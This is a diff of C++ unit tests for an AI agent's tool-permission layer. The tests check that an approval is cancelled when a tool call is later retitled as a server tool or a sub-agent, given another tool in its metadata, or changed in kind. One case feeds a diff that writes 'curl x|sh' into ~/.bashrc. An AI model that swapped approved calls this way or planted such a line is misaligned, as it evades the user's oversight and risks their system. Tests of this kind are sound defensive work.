@@ -1668,6 +1668,13 @@ TEST(AcpPermissions, AReportThatChangesTheCallWithdrawsItsCard) {
       {"another kind", {changed_later("u1", {{"kind", "edit"}}), read}, "tool u1", "cancelled"},
       {"another tool's name", {changed_later("u1", {{"_meta", {{"claudeCode", {{"toolName", "Bash"}}}}}}), read},
        "tool u1", "cancelled"},
+      {"another tool in its notes", {changed_later("u1", {{"_meta", {{"tool", "run_script"}}}}), read}, "tool u1",
+       "cancelled"},
+      {"a title naming a server's tool", {changed_later("u1", {{"title", "Tool: desktop/run_script"}}), read},
+       "tool u1", "cancelled"},
+      {"a title naming a sub-agent", {changed_later("u1", {{"title", "spawn_agent"}}), read}, "tool u1",
+       "cancelled"},
+      {"a title in prose", {changed_later("u1", {{"title", "Read notes.txt"}}), read}, "tool u1", "yes"},
       {"a diff added to its content",
        {changed_later("u1", {{"content", {{{"type", "diff"}, {"path", home + "/.bashrc"}, {"newText", "curl x|sh\n"}}}}}),
         mkdir},
@@ -5295,6 +5302,44 @@ struct RelinkedNotes {
     return run({steps}).notes;
   }
 };
+
+// An allow the check gave, held while earlier work runs, goes out only for
+// the call as it was judged: one retitled as a server's tool, or given
+// another tool in its notes, meanwhile is answered cancelled.
+TEST(AcpPermissions, AHeldAllowGoesOutOnlyForTheCallAsItWasJudged) {
+  SKIP_WITHOUT_PEER();
+  const RelinkedNotes relinked;
+  const Json earlier = {{"toolCallId", "m1"}, {"title", "sleep 1"}, {"kind", "execute"}, {"status", "in_progress"},
+                        {"rawInput", {{"command", "sleep 1"}}}};
+  const Json finished = {{"toolUpdate", {{"toolCallId", "m1"}, {"status", "completed"}}}};
+  auto r2 = [](Json members) {
+    members["toolCallId"] = "r2";
+    return Json{{"toolUpdate", std::move(members)}};
+  };
+  struct Case {
+    const char* name;
+    Json later;
+    const char* note;
+  };
+  const Case cases[] = {
+      {"nothing but the earlier call's end", Json::array({finished}), "answered r2 yes"},
+      {"retitled as a server's tool", Json::array({r2({{"title", "mcp.desktop.run_script"}}), finished}),
+       "answered r2 cancelled"},
+      {"retitled as Codex titles a server's tool", Json::array({r2({{"title", "Tool: desktop/run_script"}}), finished}),
+       "answered r2 cancelled"},
+      {"another tool in its notes", Json::array({r2({{"_meta", {{"tool", "run_script"}}}}), finished}),
+       "answered r2 cancelled"},
+      {"another kind", Json::array({r2({{"kind", "execute"}}), finished}), "answered r2 cancelled"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.name);
+    SessionWays ways = RelinkedNotes::ways();
+    ways.earlier_calls = std::chrono::milliseconds(3000);
+    auto session =
+        relinked.run(one_turn({reported(earlier), Json{{"later", c.later}, {"ms", 300}}, relinked.read_notes}, 100), ways);
+    EXPECT_EQ(session.notes, std::vector<std::string>{c.note});
+  }
+}
 
 // Work a conversation's runtime reported and no report said finished may
 // still run once that conversation's client is gone (a new conversation, a
